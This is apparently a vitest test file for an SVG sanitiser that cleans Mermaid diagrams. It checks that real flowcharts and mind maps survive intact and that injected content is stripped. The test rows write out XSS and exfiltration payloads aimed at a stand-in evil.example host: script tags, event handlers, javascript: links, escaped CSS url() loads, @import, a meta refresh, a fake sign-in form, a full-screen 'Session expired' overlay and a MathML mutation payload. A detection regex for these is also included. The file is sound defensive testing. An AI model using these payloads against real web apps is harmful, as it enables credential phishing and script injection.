/*
 * Checks the drawing cleaner from two sides: Mermaid samples must come through with their
 * elements, labels and geometry intact, and drawings carrying forms, links, media, handlers or
 * outside addresses must come back without them. Small builders put a fragment where it is to be
 * tested: beside a shape, inside a label or in the theme sheet. The cleaned text is parsed again
 * and searched element by element, and its raw text is searched as well. The last tests cover ids,
 * classes and input that must give an empty string.
 */
import { describe, expect, it } from 'vitest';
import { cleanSvg } from './svg_clean';
import { MERMAID_FLOWCHART_SVG, MERMAID_MINDMAP_SVG } from '../test/mermaid_svg_samples';

/**
 * The cleaner takes the root's id as the scope: ids, local url() references and sheet rules stay
 * only under it. The patterns in liveParts spell this same id out, so the two must change
 * together.
 */
const SCOPE = 'velmora-mindmap-1';
/**
 * Left unclosed on purpose: whoever uses it adds the content and the closing tag.
 */
const open = `<svg id="${SCOPE}" xmlns="http://www.w3.org/2000/svg" viewBox="0 0 10 10">`;
/** A drawing holding `inner` beside one ordinary label. */
const drawing = (inner: string) =>
  `${open}<g class="node"><rect width="10" height="10"/>` +
  '<foreignObject width="10" height="10"><div xmlns="http://www.w3.org/1999/xhtml"><span class="nodeLabel"><p>Label</p></span></div></foreignObject>' +
  `</g>${inner}</svg>`;
/** A label's HTML inside foreignObject, as Mermaid writes an HTML label. */
const label = (html: string) =>
  drawing(
    `<foreignObject width="10" height="10"><div xmlns="http://www.w3.org/1999/xhtml"><span>${html}</span></div></foreignObject>`,
  );
/**
 * The style sits directly under the root, the one place where the cleaner accepts a sheet.
 */
const sheet = (css: string) => `${open}<style>${css}</style><rect class="a" width="1" height="1"/></svg>`;

/**
 * Read as HTML, as markup put into a page is; the drawing becomes the body's first element. A
 * document made by DOMParser runs no scripts.
 */
const parse = (svg: string) => new DOMParser().parseFromString(svg, 'text/html').body;

/**
 * Written in lower case because names are lowered before the lookup: the HTML parser gives
 * animateTransform and feImage their capitals back.
 */
const ACTIVE = new Set(
  'script iframe frame object embed img image picture source track video audio use animate set animatemotion animatetransform feimage form input button select textarea label link meta base math a'.split(
    ' ',
  ),
);

/** What in a cleaned drawing could run, be filled in or tapped, or load something. */
function liveParts(svg: string): string[] {
  // Findings are collected rather than stopping at the first, so a failed comparison with the
  // empty list names everything left over.
  const bad: string[] = [];
  for (const el of Array.from(parse(svg).querySelectorAll('*'))) {
    const name = el.localName.toLowerCase();
    if (ACTIVE.has(name)) bad.push(`<${name}>`);
    if (name === 'style' && el.parentElement?.localName !== 'svg') bad.push('<style> in a label');
    for (const attr of Array.from(el.attributes)) {
      const n = attr.name.toLowerCase();
      const v = attr.value.toLowerCase();
      if (n.startsWith('on')) bad.push(`${name}[${n}]`);
      // Unanchored, so it also finds xlink:href, srcset and formaction. Only data is tied to the
      // end of the name, which lets the permitted data-look through.
      if (/href|src|action|poster|data$|background|ping/.test(n)) bad.push(`${name}[${n}]`);
      // The lookahead accepts url( only when this drawing's id follows directly: url(#id-arrow)
      // passes, an outside address does not. Any backslash counts, since a CSS escape can spell
      // url without showing it.
      if (/url\s*\((?!#velmora-mindmap-1)|image-set|\\|javascript|@import|evil/.test(v))
        bad.push(`${name}[${n}=${v}]`);
    }
    // A sheet is the element's text and not an attribute, so the loop above does not see it. The
    // text is not lowered here, hence the i flag.
    if (
      name === 'style' &&
      /url\s*\((?!#velmora-mindmap-1)|image-set|\\|@import|evil/i.test(el.textContent ?? '')
    )
      bad.push(`<style>${el.textContent}</style>`);
  }
  return bad;
}

describe('cleanSvg keeps what Mermaid draws', () => {
  it.each([
    ['flowchart', MERMAID_FLOWCHART_SVG, ['Heart Failure', 'Severity', 'Follow-up']],
    ['mind map', MERMAID_MINDMAP_SVG, ['Heart failure', 'Causes']],
  ])('a %s keeps every element, its labels, geometry and theme sheet', (_, svg, labels) => {
    const before = parse(svg).firstElementChild!;
    const clean = cleanSvg(svg);
    const after = parse(clean).firstElementChild!;
    const names = (root: Element) => Array.from(root.querySelectorAll('*'), (e) => e.localName.toLowerCase());
    // Same names in the same document order, which is what lets the attribute check below pair
    // elements by index.
    expect(names(after)).toEqual(names(before));
    // White space is removed on both sides because a label may be broken over lines or elements:
    // the flowchart must contain HeartFailureSeverityFollow-up, in that order.
    expect(after.textContent?.replace(/\s/g, '')).toContain(labels.join('').replace(/\s/g, ''));
    // Only Mermaid's own bookkeeping (data-* but the look), the XHTML namespace on labels and empty
    // styles go; every geometry, paint, marker and id stays as written.
    const dropped = (a: Attr) =>
      (a.name.startsWith('data-') && a.name !== 'data-look') ||
      (a.name === 'xmlns' && a.ownerElement?.localName === 'div') ||
      (a.name === 'style' && !/[a-z]\s*:/.test(a.value));
    // querySelectorAll leaves out the element it is called on, so the root is put in front by
    // hand.
    const beforeEls = [before, ...Array.from(before.querySelectorAll('*'))];
    const afterEls = [after, ...Array.from(after.querySelectorAll('*'))];
    beforeEls.forEach((el, i) => {
      const kept = Array.from(el.attributes).filter((a) => !dropped(a));
      expect(Array.from(afterEls[i].attributes, (a) => a.name)).toEqual(kept.map((a) => a.name));
      for (const a of kept) {
        // Styles are compared by presence only: the cleaner writes their declarations anew, so
        // fill:red becomes fill: red.
        if (a.name !== 'style') expect(afterEls[i].getAttribute(a.name)).toBe(a.value);
      }
    });
    const style = (root: Element) => root.querySelector('style')!.textContent!;
    // The number of pieces is the number of opening braces plus one, so equal lengths mean that no
    // rule or keyframe block was lost.
    expect(style(after).split('{').length).toBe(style(before).split('{').length);
    // The space after the colon and the missing last semicolon are the cleaner's own spelling, not
    // the sample's.
    expect(style(after)).toContain('@keyframes dash{to{stroke-dashoffset: 0}}');
    expect(style(after)).toContain(`#${SCOPE} .marker{fill: #6366F1; stroke: #6366F1}`);
    const localUrls = (css: string) => css.split(`url(#${SCOPE}-`).length;
    expect(localUrls(style(after))).toBe(localUrls(style(before)));
    expect(liveParts(clean)).toEqual([]);
  });

  it('reads back the same when cleaned again', () => {
    const clean = cleanSvg(MERMAID_FLOWCHART_SVG);
    expect(cleanSvg(clean)).toBe(clean);
  });
});

describe('cleanSvg leaves a drawing that can only draw', () => {
  // The host's name contains the word that liveParts and the raw text check look for, so an
  // address that survives anywhere is found. A new host would need new patterns.
  const EVIL = 'https://evil.example';
  // Each row holds a title, the drawing and, where something has to survive, the text expected in
  // the result.
  const rows: [string, string, string?][] = [
    [
      'a sign-in form with a password input and a button',
      label(
        `<form action="${EVIL}/login" method="post"><input type="password" name="p"><button>Trap sign-in</button></form>`,
      ),
    ],
    ['a button outside a form', label('<button formaction="javascript:void 0">Go</button>')],
    ['a text area and a select', label('<textarea>x</textarea><select><option>a</option></select>')],
    ['an image input', label(`<input type="image" src="${EVIL}/i.png">`)],
    [
      'a video with a poster and a source',
      label(`<video poster="${EVIL}/p.png" src="${EVIL}/v.mp4"></video>`),
    ],
    [
      'a video with a source element',
      label(`<video><source src="${EVIL}/v.mp4"><track src="${EVIL}/t.vtt"></video>`),
    ],
    ['an audio element', label(`<audio src="${EVIL}/a.mp3" autoplay></audio>`)],
    [
      'an image and a picture',
      label(`<img src="${EVIL}/a.png"><picture><source srcset="${EVIL}/b.png"></picture>`),
    ],
    [
      'a label style with image-set',
      label(`<span style="color: red; background-image: image-set('${EVIL}/s.png' 1x)">styled</span>`),
      'color: red',
    ],
    [
      'a label style with -webkit-image-set',
      label(`<span style="background:-webkit-image-set(url(${EVIL}/w.png) 1x)">w</span>`),
    ],
    [
      'a shape style with an outside url',
      drawing(`<rect style="fill: blue; fill:url(${EVIL}/f)"/>`),
      'fill: blue',
    ],
    ['a style escaping url as u\\72l(', drawing(`<rect style="fill:u\\72l(${EVIL}/e)"/>`)],
    ['a style escaping url as \\75rl(', label(`<span style="background:\\75rl(${EVIL}/e)">e</span>`)],
    ['a style split by a comment', label(`<span style="background:url/**/(${EVIL}/c)">c</span>`)],
    [
      'a style with expression() and javascript',
      label('<span style="width:expression(alert(1));background:javascript:x">x</span>'),
    ],
    [
      'a label fixed over the whole app',
      label('<div style="position:fixed;inset:0;z-index:9999">Session expired</div>'),
      'Session expired',
    ],
    ['a javascript: link', drawing('<a href="javascript:alert(1)"><text>tap</text></a>'), 'tap'],
    [
      'a data: link',
      drawing('<a xlink:href="data:text/html;base64,PHNjcmlwdD4="><text>data</text></a>'),
      'data',
    ],
    ['an HTML link in a label', label(`<a href="${EVIL}/x">link text</a>`), 'link text'],
    [
      'a foreignObject with script, iframe, object and embed',
      label(
        `<script>alert(1)</script><iframe src="${EVIL}"></iframe><object data="${EVIL}/o"></object><embed src="${EVIL}/e">`,
      ),
    ],
    ['a <style> inside a label', label(`<style>@import url(${EVIL}/s.css);</style>`)],
    [
      'an outside xlink:href on an image',
      drawing(`<image xlink:href="${EVIL}/i.png" width="5" height="5"/>`),
    ],
    [
      'a use of an outside drawing',
      drawing(`<use href="http://evil.example/x.svg#a"/><use xlink:href="${EVIL}/y.svg#b"/>`),
    ],
    [
      'an animate that turns into a link',
      drawing('<a><animate attributeName="href" to="javascript:alert(1)"/><text>a</text></a>'),
    ],
    [
      'a set of an outside href',
      drawing(`<set attributeName="href" to="${EVIL}"/><animateTransform attributeName="transform"/>`),
    ],
    ['a filter image', drawing(`<filter id="${SCOPE}-f"><feImage href="${EVIL}/f.png"/></filter>`)],
    [
      'outside paint and markers',
      drawing(`<path d="M0 0" fill="url(${EVIL}/p#g)" marker-end="url(${EVIL}#m)"/>`),
    ],
    [
      'handlers on the root and on shapes',
      `<svg id="${SCOPE}" onload="alert(1)"><g onclick="alert(2)"><rect onmouseover="alert(3)"/></g></svg>`,
    ],
    [
      'base, meta and link elements',
      drawing(
        `<base href="${EVIL}/"><meta http-equiv="refresh" content="0;${EVIL}"><link rel="stylesheet" href="${EVIL}/l.css">`,
      ),
    ],
    [
      'MathML in a label',
      label(
        '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
      ),
    ],
    ['a theme sheet with @import', sheet(`@import url(${EVIL}/i.css);#${SCOPE} .a{fill:red}`)],
    ['a theme sheet with an escaped url', sheet(`#${SCOPE} .a{fill:u\\72l(${EVIL}/e)}`)],
    [
      'a theme sheet with image-set',
      sheet(`#${SCOPE} .a{fill:red;background:image-set('${EVIL}/s.png' 1x)}`),
      'fill: red',
    ],
    [
      'a theme sheet with @font-face',
      sheet(`@font-face{font-family:x;src:url(${EVIL}/f.woff)}#${SCOPE} .a{fill:red}`),
    ],
    [
      'a theme sheet aimed at the app',
      sheet(`body{background:red}#${SCOPE} .a{fill:red}`),
      `#${SCOPE} .a{fill: red}`,
    ],
    ['a theme sheet holding markup', `${open}<style><img src=x onerror=alert(1)></style></svg>`],
  ];

  it.each(rows)('%s', (_, svg, kept) => {
    const clean = cleanSvg(svg);
    expect(liveParts(clean)).toEqual([]);
    // Searches the raw text too, since leftover words are neither elements nor attributes: a
    // removed button must take its caption along. For the fixed label, position is dropped while
    // its inset, z-index and words stay.
    expect(clean).not.toMatch(/evil|alert|javascript|Trap sign-in|position: ?fixed|body\s*\{/i);
    // Shows that the removal is narrow: of a sheet with a body rule and a scoped rule, only the
    // scoped one is left, rewritten with fill: red.
    if (kept) expect(clean).toContain(kept);
  });

  it('keeps a drawing around what it removes', () => {
    const clean = cleanSvg(label(`<form action="${EVIL}"><input><button>Trap sign-in</button></form>`));
    // The result is serialised as HTML, so the self-closed rect comes back with a separate end tag
    // and no slash.
    expect(clean).toContain('<rect width="10" height="10">');
    expect(clean).toContain('<p>Label</p>');
  });

  // The outer group loses its id because that does not start with the scope, yet the group itself
  // stays. Of the three classes, the Mui and css- ones are dropped and nodeLabel remains.
  it('keeps ids under the drawing own id only, and no borrowed app classes', () => {
    const clean = cleanSvg(
      drawing(
        `<g id="root"><g id="${SCOPE}-node"><text class="MuiBackdrop-root css-1x2y3z nodeLabel">t</text></g></g>`,
      ),
    );
    expect(clean).not.toContain('id="root"');
    expect(clean).toContain(`id="${SCOPE}-node"`);
    expect(clean).toContain('class="nodeLabel"');
  });

  // The cleaner wants exactly one svg element in the body. The page's first element is a paragraph
  // and plain text has none. A p inside an svg makes the HTML parser close the svg first, so that
  // input, like the two drawings, leaves two elements.
  it.each([
    ['an HTML page', '<html><body onload="x()"><p>hi</p></body></html>'],
    ['plain text', 'not markup'],
    ['a drawing with markup breaking out of it', `${open}<p>out</p></svg>`],
    ['two drawings', `${open}</svg>${open}</svg>`],
  ])('answers nothing for %s', (_, text) => {
    expect(cleanSvg(text)).toBe('');
  });
});
